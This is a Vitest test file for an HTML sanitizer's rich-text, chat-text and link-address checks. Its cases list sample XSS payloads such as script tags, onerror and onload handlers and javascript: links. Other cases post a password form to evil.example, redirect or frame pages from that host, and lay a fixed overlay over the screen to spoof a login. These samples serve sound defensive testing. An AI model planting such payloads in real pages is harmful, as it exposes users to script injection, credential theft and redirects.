// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { isWebAddress, sanitizeChatText, sanitizeHtml } from './sanitize';

/**
 * The leading space and the order, `target` before `rel`, matter: the sanitizer's hook sets them
 * in this order after `href`, and results are compared as exact strings.
 */
const LINK_SUFFIX = ' target="_blank" rel="noopener noreferrer"';

// These cases need a document in which the cleaner passes its probe. Otherwise `sanitizeHtml`
// falls back to escaping, "<p>" would come out as "&#60;p&#62;", and the markup cases would fail.
describe('sanitizeHtml', () => {
  it('keeps the structure of a rich text', () => {
    // Written the way a browser serialises it, for example with an explicit `tbody`, which the
    // parser would otherwise insert. That is what lets output equal input. An image may have a
    // relative address, though a link may not.
    const html =
      '<h3>第一条</h3><p>内容<strong>加粗</strong><br><em>斜体</em></p><ul><li>一</li></ul>' +
      '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table><img src="/uploads/a.png" alt="图">';
    expect(sanitizeHtml(html)).toBe(html);
  });

  it('keeps an http(s) link, opening beside the app', () => {
    expect(sanitizeHtml('<a href="https://example.com/x">链接</a>')).toBe(`<a href="https://example.com/x"${LINK_SUFFIX}>链接</a>`);
    // The link's own `target` is dropped since it is not on the attribute list; the hook then sets
    // `_blank`.
    expect(sanitizeHtml('<a href="http://example.com" target="_top">旧</a>')).toBe(`<a href="http://example.com"${LINK_SUFFIX}>旧</a>`);
  });

  // A removed element usually leaves its text: the form yields "t", "o" and "提交", joined as
  // "to提交". Scripts and style sheets lose their content too. A link with a refused address stays
  // as a bare `<a>` without `target` or `rel`.
  it.each([
    ['a script', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['an event handler', '<img src="x" onerror="alert(1)">', '<img src="x">'],
    ['a script address', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['svg with a handler', '<svg onload="alert(1)"><circle r="1"/></svg>c', 'c'],
    // restyling the whole page
    ['a style sheet', '<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>a</p>', '<p>a</p>'],
    ['a style attribute', '<p style="color:red">a</p>', '<p>a</p>'],
    // covering the screen
    ['a fixed layer', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">假</div>', '<div>假</div>'],
    ['an app class', '<div class="van-overlay wl-page">假</div>', '<div>假</div>'],
    ['ids and names', '<img id="login" name="cookie" src="a.png">', '<img src="a.png">'],
    // posting typed text to another host
    [
      'a form with its controls',
      '<form action="https://evil.example/c" method="post"><input name="pwd"><textarea>t</textarea><select><option>o</option></select><button formaction="https://evil.example">提交</button></form>',
      'to提交',
    ],
    // replacing the app
    ['an app route link', '<a href="#/pages/login/otherlogin">登录</a>', '<a>登录</a>'],
    ['a relative link', '<a href="/#/pages/index/index3">首页</a><a href="../x">x</a>', '<a>首页</a><a>x</a>'],
    ['a protocol-relative link', '<a href="//evil.example/">x</a>', '<a>x</a>'],
    ['an automatic redirect', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>a</p>', '<p>a</p>'],
    ['a base address', '<base href="https://evil.example/"><p>a</p>', '<p>a</p>'],
    ['an iframe', '<iframe src="https://evil.example"></iframe><p>b</p>', '<p>b</p>'],
    ['an object and an embed', '<object data="https://evil.example/x"></object><embed src="https://evil.example/y"><p>b</p>', '<p>b</p>'],
    ['an image map link', '<map name="m"><area href="https://evil.example" shape="rect"></map><p>b</p>', '<p>b</p>'],
  ])('removes %s', (_name, html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean);
  });

  it.each([undefined, null, 42, {}, ''])('turns %s into the empty text', (value) => {
    expect(sanitizeHtml(value)).toBe('');
  });
});

describe('isWebAddress', () => {
  it.each([
    ['https://example.com/a?b=1', true],
    [' HTTP://example.com ', true],
    ['#/pages/index/index3', false],
    ['/guanwang/yonghu.html', false],
    ['//example.com', false],
    ['javascript:alert(1)', false],
    ['https://', false],
    [null, false],
  ])('%s → %s', (href, ok) => {
    expect(isWebAddress(href)).toBe(ok);
  });
});

describe('sanitizeChatText', () => {
  // A style is split at ";" and reduced to its first valid colour: 'position:fixed; color:red;
  // inset:0' becomes 'color: red'. `url(x)` matches no colour form, so the attribute goes and the
  // span stays.
  it.each([
    // references stay references: the markup shows them as their characters
    ['你好&#128512;', '你好&#128512;'],
    ['一<br>二', '一<br>二'],
    ['<span style="color: #ff0000">红</span>', '<span style="color: #ff0000">红</span>'],
    ['<span style="position:fixed; color:red; inset:0">红</span>', '<span style="color: red">红</span>'],
    ['<span style="color: url(x)">x</span>', '<span>x</span>'],
    ['<img src=x onerror="alert(1)"><b>粗</b><a href="https://x.test">链</a><script>alert(2)</script>', '粗链'],
    [42, ''],
  ])('%j shows as %j', (html, clean) => {
    expect(sanitizeChatText(html)).toBe(clean);
  });

  // Each profile has its own purifier instance. On a shared one, the chat hook that rewrites
  // `style` would also run for rich texts, whose profile drops the attribute altogether.
  it('leaves the rich-text profile as it was', () => {
    expect(sanitizeHtml('<span style="color: red">红</span>')).toBe('<span>红</span>');
  });
});
